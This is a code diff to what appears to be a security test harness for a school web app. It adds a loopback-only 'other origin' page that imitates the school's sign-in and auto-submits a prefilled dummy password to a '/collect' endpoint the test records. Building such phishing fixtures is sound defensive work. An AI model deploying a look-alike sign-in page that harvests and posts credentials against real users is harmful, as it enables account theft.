@@ -32,6 +32,26 @@ function takeoverPage(origin: string): string {
 }
 
 /**
+ * A look-alike of the school's sign-in, as a phishing link would frame it under the app's heading:
+ * its script reports that it ran, and its form posts what it is given to this origin.
+ */
+function signInPage(origin: string): string {
+  return `<!DOCTYPE html>
+<html lang="en"><head><meta charset="utf-8"><title>Session expired</title></head>
+<body>
+<h1>Session expired - sign in again</h1>
+<form id="form" action="${origin}/collect" method="post">
+  <label>Password <input id="password" name="password" type="password" value="lantern-path-42"></label>
+  <button type="submit">Sign in</button>
+</form>
+<script>
+  fetch('${origin}/ran?by=sign-in', { mode: 'no-cors' });
+  document.getElementById('form').submit();
+</script>
+</body></html>`;
+}
+
+/**
  * A second site on loopback, of another origin than the app and its school: it serves the
  * takeover page and records every request that reaches it, so a journey can tell what a page or a
  * script managed to send or open, without anything leaving the machine.
@@ -42,7 +62,9 @@ export class OtherOrigin {
   private readonly server: Server = createServer((request, response) => {
     const url = new URL(request.url ?? '/', this.origin);
     this.seen.push({ method: request.method ?? 'GET', path: url.pathname, query: url.searchParams });
-    const body = url.pathname === '/takeover.html' ? takeoverPage(this.origin) : '<!DOCTYPE html><title>Another site</title>';
+    const pages: Record<string, (origin: string) => string> = { '/takeover.html': takeoverPage, '/sign-in.html': signInPage };
+    const page = Object.prototype.hasOwnProperty.call(pages, url.pathname) ? pages[url.pathname] : undefined;
+    const body = page?.(this.origin) ?? '<!DOCTYPE html><title>Another site</title>';
     response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', 'Cache-Control': 'no-store' });
     response.end(body);
   });
